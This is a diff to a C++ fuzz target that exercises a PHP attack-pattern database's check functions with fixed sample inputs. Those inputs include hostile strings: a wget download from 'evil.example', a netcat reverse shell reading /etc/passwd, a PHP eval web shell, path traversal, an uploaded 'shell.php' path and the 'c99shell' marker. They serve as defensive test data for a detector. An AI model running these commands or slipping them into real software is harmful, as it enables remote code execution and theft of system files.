@@ -1,14 +1,18 @@
 // Fuzz target "pattern_db": setting up a pattern database
 // (tavo_pd_set_v2_database_paths, tavo_pd_database_init) and walking every
 // function entry with the checked offset helpers of ruledb/offsets.h,
-// building each entry's info (tavo_pd_database_make_info).
+// building each entry's info (tavo_pd_database_make_info) and checking a
+// fixed hooked call against it (tavo_pd_database_check, and the
+// request-start check tavo_pd_database_check_rinit).
 //
 // Input: the ".rules.v2" file, given as the versioned candidate (the plain
 // candidate does not exist). When it is taken into use, the walk reads
 // every record a check would reach: the initial bits, the confirmation
 // table, the listed and named Hyperscan databases, and per function its
 // name, databases, suppression entries and pattern rules with their masks,
-// groups and info. Then the database is released.
+// groups and info; then each function entry checks one fixed call (its
+// values and script shaped to reach the scans and the special tests), and
+// the request-start check runs. Then the database is released.
 #include <cstdlib>
 #include <cstring>
 
@@ -43,9 +47,19 @@ void touch_database(pd_view v, uint64_t off) {
   }
 }
 
+// One hooked call of fn, with the verdict's fields read back.
+void check_call(const function_entry *fn) {
+  char value[] = "wget http://evil.example/x; id; <?php eval($_GET['a']); ?> ../../etc/passwd";
+  check_result result;
+  tavo_pd_database_check(&result, fn, value, sizeof value - 1, 0, 0, 0);
+  if (result.status != 0 && result.status != 1) abort();
+  if (result.recognizer != nullptr) g_sink += strlen(result.recognizer);
+}
+
 void walk_function(pd_view v, uint64_t off, int32_t bit_words) {
   const function_entry *fn = pd_function(v, off);
   if (fn == nullptr) return;
+  check_call(fn);
   unsigned char info[3];
   tavo_pd_database_make_info(fn, info);
   touch(info, sizeof info);
@@ -111,9 +125,21 @@ extern "C" int LLVMFuzzerInitialize(int *, char ***) { return 0; }
 extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
   static fuzz::MemFile file("rules.v2");
   static const char *const kAbsent = "/nonexistent/tavo-fuzz/.rules.v2";
+  static bool once = [] {
+    // The call every check sees: parameter values and the current script.
+    const char *values[] = {"/tmp/x.php", "w", "mail.evil.example", "cat /etc/passwd | nc -e /bin/sh 1.2.3.4 25"};
+    tavo_free_func_params_new();
+    for (const char *v : values) tavo_add_func_param_new(v, strlen(v));
+    tavo_set_cur_php_fname("/var/www/site/uploads/shell.php", nullptr, 1);
+    return true;
+  }();
+  (void)once;
   file.set(data, size);
   tavo_pd_set_v2_database_paths(file.path(), kAbsent);
   if (tavo_pd_database_init() == 1) {
+    check_result result = {};
+    const char request[] = "c99shell FilesMan";
+    tavo_pd_database_check_rinit(&result, 0, 0, request, sizeof request - 1);
     fuzz::note(tavo::g_pd.scratch != nullptr ? "in use, scratch" : "in use, no scratch");
     walk(tavo::pattern_db_view());
     (void)tavo_get_current_db_sig();
